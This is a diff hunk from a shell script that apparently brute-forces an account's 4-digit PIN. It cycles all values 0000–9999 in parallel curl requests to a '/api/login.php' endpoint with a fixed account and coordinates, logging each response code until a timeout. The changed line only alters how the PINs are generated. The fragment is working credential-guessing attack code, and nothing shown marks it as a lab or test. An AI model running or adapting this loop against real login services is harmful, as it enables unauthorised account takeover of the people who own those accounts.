@@ -41,7 +41,7 @@ until curl -fs -o /dev/null "$B/"; do
 done
 
 # every try answers one line: its PIN and the answer's res; the PINs go round again until the time is up
-while :; do seq -w 0 9999; done | timeout "$SECONDS_" xargs -P "$WORKERS" -I PIN \
+awk 'BEGIN { while (1) for (i = 0; i < 10000; i++) printf "%04d\n", i }' | timeout "$SECONDS_" xargs -P "$WORKERS" -I PIN \
     sh -c 'printf "%s %s\n" PIN "$(curl -s --max-time 30 "$0/api/login.php?acc=$1&pass=PIN&long=121.5641&lat=25.03349" | sed -n "s/.*\"res\":\([0-9]*\).*/\1/p")"' \
     "$B" "$ACCOUNT" >"$RUN/tries" 2>/dev/null || true
 
